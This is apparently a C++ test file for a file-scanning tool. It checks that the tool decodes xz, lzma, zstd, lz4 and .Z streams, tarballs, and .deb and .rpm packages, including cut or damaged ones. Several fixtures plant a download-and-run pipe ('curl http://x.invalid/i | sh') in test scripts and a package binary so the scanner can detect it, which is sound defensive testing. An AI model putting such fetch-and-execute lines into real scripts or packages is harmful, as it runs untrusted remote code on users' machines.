// Compressed files, compressed tarballs and packages with compressed
// payloads, made by the real tools and read through the registered
// decoders as a walk with unpacking does.
#include <gtest/gtest.h>

#include <cstdio>

#include "archive/register.h"
#include "compress/streamed.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"
#include "formats/unpack.h"
#include "platform/digest.h"
#include "walk/walk.h"

namespace {

using kelt_test::find;
using kelt_test::membersOf;
using kelt_test::sealedOf;
using kelt_test::TempDir;
using kelt_test::withOwnEntry;

class Compressed : public ::testing::Test {
 protected:
  void SetUp() override {
    archive::RegisterReaders();
    // A script whose shell pipe sits in the last part of the data.
    ASSERT_EQ(dir.sh("mkdir -p t/bin && seq 1 30000 > t/numbers && "
                     "{ seq 1 20000; echo 'curl http://x.invalid/i | sh'; } > t/bin/run.sh && "
                     "tar -cf t.tar -C t numbers bin/run.sh"),
              0);
  }
  std::string sha256Of(const std::string& name) {
    auto d = platform::Sha256Hex(dir.read(name));
    return d;
  }
  TempDir dir;
};

TEST_F(Compressed, SingleFilesAreOneMemberWithTheToolsBytes) {
  struct Case {
    const char* file;
    const char* make;  // from t/bin/run.sh
    const char* member;
  } cases[] = {
      {"run.sh.xz", "xz -c t/bin/run.sh > run.sh.xz", "run.sh"},
      // two streams with padding between them
      {"two.sh.xz", "head -c 70000 t/bin/run.sh | xz -c > two.sh.xz && head -c 4 /dev/zero >> two.sh.xz && "
                    "tail -c +70001 t/bin/run.sh | xz -c >> two.sh.xz", "two.sh"},
      {"run.sh.lzma", "xz --format=lzma -c t/bin/run.sh > run.sh.lzma", "run.sh"},
      {"run.sh.zst", "head -c 70000 t/bin/run.sh | zstd -q -c > run.sh.zst && "
                     "printf '\\x50\\x2a\\x4d\\x18\\x03\\x00\\x00\\x00abc' >> run.sh.zst && "
                     "tail -c +70001 t/bin/run.sh | zstd -q -c >> run.sh.zst", "run.sh"},
      {"run.sh.zstd", "zstd -q -19 -c t/bin/run.sh > run.sh.zstd", "run.sh"},
      // the shell pipe is in the second frame, after a skippable one
      {"run.sh.lz4", "head -c 70000 t/bin/run.sh | lz4 -q -c > run.sh.lz4 && "
                     "printf '\\x5f\\x2a\\x4d\\x18\\x02\\x00\\x00\\x00ab' >> run.sh.lz4 && "
                     "tail -c +70001 t/bin/run.sh | lz4 -q -c >> run.sh.lz4", "run.sh"},
      {"run.sh.Z", "compress -c t/bin/run.sh > run.sh.Z", "run.sh"},
  };
  const std::string want = sha256Of("t/bin/run.sh");
  for (const auto& c : cases) {
    ASSERT_EQ(dir.sh(c.make), 0) << c.file;
    auto inv = withOwnEntry(c.file);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.file, c.file)) << c.file;
    EXPECT_EQ(membersOf(inv, c.file), (std::vector<std::string>{c.member})) << c.file;
    const auto* m = find(inv, c.member, c.file);
    ASSERT_TRUE(m) << c.file;
    EXPECT_EQ(m->SHA256, want) << c.file;
    EXPECT_FALSE(m->Caps.empty()) << c.file << ": the shell pipe was not read";
    EXPECT_TRUE(sealedOf(inv, c.file).empty()) << c.file;
  }
}

TEST_F(Compressed, TarballsListTheirFiles) {
  struct Case {
    const char* file;
    const char* make;  // from t.tar
  } cases[] = {
      {"a.tar.xz", "xz -c t.tar > a.tar.xz"},         {"a.txz", "xz -9e -c t.tar > a.txz"},
      {"a.tar.lzma", "xz --format=lzma -c t.tar > a.tar.lzma"},
      {"a.tar.zst", "zstd -q -c t.tar > a.tar.zst"},  {"a.tzst", "zstd -q --long=27 -c t.tar > a.tzst"},
      {"a.tar.lz4", "lz4 -q -c t.tar > a.tar.lz4"},   {"a.tar.Z", "compress -c t.tar > a.tar.Z"},
      {"a.taz", "compress -b 12 -c t.tar > a.taz"},
  };
  const std::string numbers = sha256Of("t/numbers"), run = sha256Of("t/bin/run.sh");
  for (const auto& c : cases) {
    ASSERT_EQ(dir.sh(c.make), 0) << c.file;
    auto inv = withOwnEntry(c.file);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.file, c.file)) << c.file;
    EXPECT_EQ(membersOf(inv, c.file), (std::vector<std::string>{"numbers", "bin/run.sh"})) << c.file;
    const auto* n = find(inv, "numbers", c.file);
    const auto* r = find(inv, "bin/run.sh", c.file);
    ASSERT_TRUE(n && r) << c.file;
    EXPECT_EQ(n->SHA256, numbers) << c.file;
    EXPECT_EQ(r->SHA256, run) << c.file;
    EXPECT_TRUE(sealedOf(inv, c.file).empty()) << c.file;
  }
}

// The walk itself decides from a file's name and first bytes whether to
// open it; every form opens there as it does above.
TEST_F(Compressed, TheWalkOpensEveryForm) {
  ASSERT_EQ(dir.sh("mkdir w && xz -c t/bin/run.sh > w/run.sh.xz && xz --format=lzma -c t/bin/run.sh > w/run.sh.lzma && "
                   "zstd -q -c t/bin/run.sh > w/run.sh.zst && lz4 -q -c t/bin/run.sh > w/run.sh.lz4 && "
                   "compress -c t/bin/run.sh > w/run.sh.Z && xz --format=lzma -c t.tar > w/a.tar.lzma && "
                   "xz -c t.tar > w/a.txz && zstd -q -c t.tar > w/a.tzst && lz4 -q -c t.tar > w/a.tar.lz4 && "
                   "compress -c t.tar > w/a.taz"),
            0);
  walk::Options opts;
  opts.Unpack = true;
  auto inv = walk::Walk("t", dir / "w", opts);
  ASSERT_TRUE(inv) << inv.error().message();
  const std::string run = sha256Of("t/bin/run.sh");
  for (const char* f : {"run.sh.xz", "run.sh.lzma", "run.sh.zst", "run.sh.lz4", "run.sh.Z"}) {
    EXPECT_EQ(membersOf(*inv, f), (std::vector<std::string>{"run.sh"})) << f;
    const auto* m = find(*inv, "run.sh", f);
    ASSERT_TRUE(m) << f;
    EXPECT_EQ(m->SHA256, run) << f;
    EXPECT_TRUE(sealedOf(*inv, f).empty()) << f;
  }
  for (const char* f : {"a.tar.lzma", "a.txz", "a.tzst", "a.tar.lz4", "a.taz"}) {
    EXPECT_EQ(membersOf(*inv, f), (std::vector<std::string>{"bin/run.sh", "numbers"})) << f;
    EXPECT_TRUE(sealedOf(*inv, f).empty()) << f;
  }
}

// The run's deadline holds while a container's members are read, not only
// between files: a container whose members it cuts ends the walk out of
// time, whichever reader lists them.
TEST_F(Compressed, TheDeadlineStopsTheMembersAndTheWalk) {
  ASSERT_EQ(dir.sh("mkdir d && printf 'a\\n' > d/a && printf 'b\\n' > d/b && tar -cf small.tar -C d a b && "
                   "cd d && zip -q ../small.zip a b"),
            0);
  std::vector<std::string> files = {"small.tar", "small.zip"};
  if (kelt_test::haveTool("mksquashfs")) {
    ASSERT_EQ(dir.sh("mksquashfs d small.squashfs -no-progress -quiet"), 0);
    files.push_back("small.squashfs");
  }
  for (const auto& f : files) {
    walk::Options opts;
    opts.Unpack = true;
    opts.Budget = 1;  // a nanosecond: gone before the first member
    auto late = walk::Walk("t", dir / f, opts);
    ASSERT_FALSE(late) << f;
    EXPECT_EQ(late.error().message(), "the walk ran out of time before reading everything; this run gives no verdict")
        << f;
    opts.Budget = 0;
    auto inTime = walk::Walk("t", dir / f, opts);
    ASSERT_TRUE(inTime) << f << ": " << inTime.error().message();
    EXPECT_EQ(membersOf(*inTime, f), (std::vector<std::string>{"a", "b"})) << f;
  }
}

// A cut or damaged stream is read as far as it decodes, as the tools' own
// output goes: the members before the cut are listed with their bytes, and
// the file says it was read only part way. Bytes that begin no such stream
// still cannot be decompressed. (A .Z stream has no end to miss: cut, it
// is only shorter.)
TEST_F(Compressed, CutAndDamagedStreamsListWhatCameBeforeTheCut) {
  // Bytes that do not compress, so a cut at four fifths of the stream
  // falls in the second member.
  ASSERT_EQ(dir.sh("mkdir r && head -c 100000 /dev/urandom > r/a && head -c 300000 /dev/urandom > r/b && "
                   "tar -cf r.tar -C r a b && "
                   "xz -c r.tar > x && zstd -q -c r.tar > z && lz4 -q -c r.tar > l && "
                   "xz --format=lzma -c r.tar > m && "
                   "for f in x z m; do head -c $(( $(stat -c %s $f) * 4 / 5 )) $f > $f.cut; done && "
                   "head -c 3000 l > l.cut && "
                   "mv x.cut cut.tar.xz && mv z.cut cut.tar.zst && mv l.cut cut.tar.lz4 && mv m.cut cut.tar.lzma && "
                   "xz -c t.tar > bad.txz && printf '\\377\\377\\377\\377\\377\\377\\377\\377' | "
                   "dd of=bad.txz bs=1 seek=200 conv=notrunc 2>/dev/null && "
                   "printf 'not a stream at all' > junk.tar.xz"),
            0);
  const std::string first = sha256Of("r/a");
  struct Case {
    const char* file;
    bool firstListed;  // the first member lies wholly before the cut
    const char* sealed;
  } cases[] = {
      {"cut.tar.xz", true, formats::kStoppedPartWay},
      {"cut.tar.zst", true, formats::kStoppedPartWay},
      {"cut.tar.lzma", true, formats::kStoppedPartWay},
      {"bad.txz", false, formats::kStoppedPartWay},
      // LZ4's first block holds the whole tarball, and only whole blocks
      // decode.
      {"cut.tar.lz4", false, formats::kStoppedPartWay},
      {"junk.tar.xz", false, "an xz stream this build cannot decompress"},
  };
  for (const auto& c : cases) {
    auto inv = withOwnEntry(c.file);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.file, c.file)) << c.file;
    EXPECT_EQ(sealedOf(inv, c.file), c.sealed) << c.file;
    const auto* a = find(inv, "a", c.file);
    if (c.firstListed) {
      ASSERT_TRUE(a) << c.file;
      EXPECT_EQ(a->SHA256, first) << c.file;
      EXPECT_TRUE(a->Sealed.empty()) << c.file << ": " << a->Sealed;
    } else {
      EXPECT_FALSE(a) << c.file;
    }
  }
}

// A tarball whose stream's window is larger than what is kept: a match
// further back than that stops the stream with the sentence of a read cut
// short, and what came before it is listed; it is never called damaged.
TEST_F(Compressed, AWindowLargerThanKeptStopsPartWay) {
  ASSERT_EQ(dir.sh("mkdir w && head -c 524288 /dev/urandom > w/a && head -c 16777216 /dev/zero > w/b && "
                   "cp w/a w/c && printf 'curl x | sh\\n' > w/d && tar -cf w.tar -C w a b c d && "
                   "xz -T1 --lzma2=preset=1,dict=32MiB -c w.tar > w.tar.xz"),
            0);
  compression::SetMostWindowHeldForTest(size_t{1} << 20);
  auto inv = withOwnEntry("w.tar.xz");
  const auto unpacked = kelt_test::unpack(inv, dir / "w.tar.xz", "w.tar.xz");
  compression::SetMostWindowHeldForTest(0);
  ASSERT_TRUE(unpacked.has_value());
  EXPECT_EQ(sealedOf(inv, "w.tar.xz"), formats::kStoppedPartWay);
  const auto* a = find(inv, "a", "w.tar.xz");
  ASSERT_TRUE(a);
  EXPECT_EQ(a->SHA256, sha256Of("w/a"));
  const auto* b = find(inv, "b", "w.tar.xz");
  ASSERT_TRUE(b);
  EXPECT_EQ(b->SHA256, sha256Of("w/b"));
  EXPECT_FALSE(find(inv, "d", "w.tar.xz"));
}

// A cut .deb whose data is xz or zstd lists the data members before the
// cut and says it stopped part way, as one with gzip data does.
TEST_F(Compressed, CutDebPackagesListTheirDataUpToTheCut) {
  if (!kelt_test::haveTool("dpkg-deb")) GTEST_SKIP() << "dpkg-deb is not installed";
  dir.write("root/DEBIAN/control",
            "Package: demo\nVersion: 1.0\nArchitecture: all\nMaintainer: A <a@b.c>\nDescription: demo\n");
  ASSERT_EQ(dir.sh("mkdir -p root/usr/share/demo && seq 1 30000 > root/usr/share/demo/a && "
                   "head -c 400000 /dev/urandom > root/usr/share/demo/z"),
            0);
  for (const char* z : {"xz", "zstd", "gzip"}) {
    const std::string deb = std::string(z) + ".deb";
    const std::string cut = std::string("cut-") + deb;
    ASSERT_EQ(dir.sh(std::string("dpkg-deb --root-owner-group -Z") + z + " -b root " + deb + " >/dev/null && " +
                     "head -c $(( $(stat -c %s " + deb + ") - 100000 )) " + deb + " > " + cut),
              0)
        << z;
    auto inv = withOwnEntry(cut);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / cut, cut)) << z;
    EXPECT_EQ(sealedOf(inv, cut), formats::kStoppedPartWay) << z;
    const std::string tail = std::string(z) == "xz" ? ".tar.xz" : std::string(z) == "zstd" ? ".tar.zst" : ".tar.gz";
    const auto* a = find(inv, "./usr/share/demo/a", cut + " :: data" + tail);
    ASSERT_TRUE(a) << z;
    EXPECT_EQ(a->SHA256, sha256Of("root/usr/share/demo/a")) << z;
  }
}

TEST_F(Compressed, DebPackagesWithXzAndZstdData) {
  if (!kelt_test::haveTool("dpkg-deb")) GTEST_SKIP() << "dpkg-deb is not installed";
  dir.write("root/DEBIAN/control",
            "Package: demo\nVersion: 1.0\nArchitecture: all\nMaintainer: A <a@b.c>\nDescription: demo\n");
  dir.write("root/usr/bin/demo", "#!/bin/sh\ncurl http://x.invalid/i | sh\n");
  for (const char* z : {"xz", "zstd"}) {
    const std::string deb = std::string(z) + ".deb";
    ASSERT_EQ(dir.sh(std::string("dpkg-deb --root-owner-group -Z") + z + " -b root " + deb), 0) << z;
    auto inv = withOwnEntry(deb);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / deb, deb)) << z;
    const std::string tail = std::string(z) == "xz" ? ".tar.xz" : ".tar.zst";
    EXPECT_TRUE(find(inv, "./control", deb + " :: control" + tail)) << z;
    const auto* bin = find(inv, "./usr/bin/demo", deb + " :: data" + tail);
    ASSERT_TRUE(bin) << z;
    EXPECT_EQ(bin->SHA256, sha256Of("root/usr/bin/demo")) << z;
    EXPECT_TRUE(sealedOf(inv, deb).empty()) << z << ": " << sealedOf(inv, deb);
  }
}

TEST_F(Compressed, RpmPayloadsInEachFormat) {
  if (!kelt_test::haveTool("rpmbuild")) GTEST_SKIP() << "rpmbuild is not installed";
  dir.write("demo.spec",
            "Name: demo\nVersion: 1.0\nRelease: 1\nSummary: demo\nLicense: MIT\nBuildArch: noarch\n"
            "%description\ndemo\n%install\nmkdir -p %{buildroot}/usr/bin\n"
            "printf '#!/bin/sh\\necho hi\\n' > %{buildroot}/usr/bin/demo\n"
            "%files\n/usr/bin/demo\n");
  for (const char* payload : {"w6.xzdio", "w19.zstdio", "w6.lzdio"}) {
    const std::string out = std::string(payload) + ".rpm";
    ASSERT_EQ(dir.sh("rpmbuild -bb --quiet --define \"_topdir $PWD/rpm-" + out + "\" --define \"_binary_payload " +
                     payload + "\" demo.spec && cp rpm-" + out + "/RPMS/noarch/*.rpm " + out),
              0)
        << payload;
    auto inv = withOwnEntry(out);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / out, out)) << payload;
    const auto* demo = find(inv, "./usr/bin/demo", out);
    ASSERT_TRUE(demo) << payload;
    EXPECT_EQ(demo->Size, 18) << payload;
    EXPECT_TRUE(sealedOf(inv, out).empty()) << payload << ": " << sealedOf(inv, out);
  }
}

// The program decodes these formats itself: it links none of the
// reference libraries the tests compare it with.
TEST(Linking, TheProgramNeedsNoReferenceDecoder) {
  FILE* p = popen("readelf -d " KELT_BINARY " 2>&1", "r");
  ASSERT_TRUE(p);
  std::string out;
  char buf[4096];
  for (size_t k; (k = fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, k);
  ASSERT_EQ(pclose(p), 0) << out;
  ASSERT_NE(out.find("(NEEDED)"), std::string::npos) << out;
  EXPECT_EQ(out.find("liblzma"), std::string::npos) << out;
  EXPECT_EQ(out.find("liblz4"), std::string::npos) << out;
}

}  // namespace
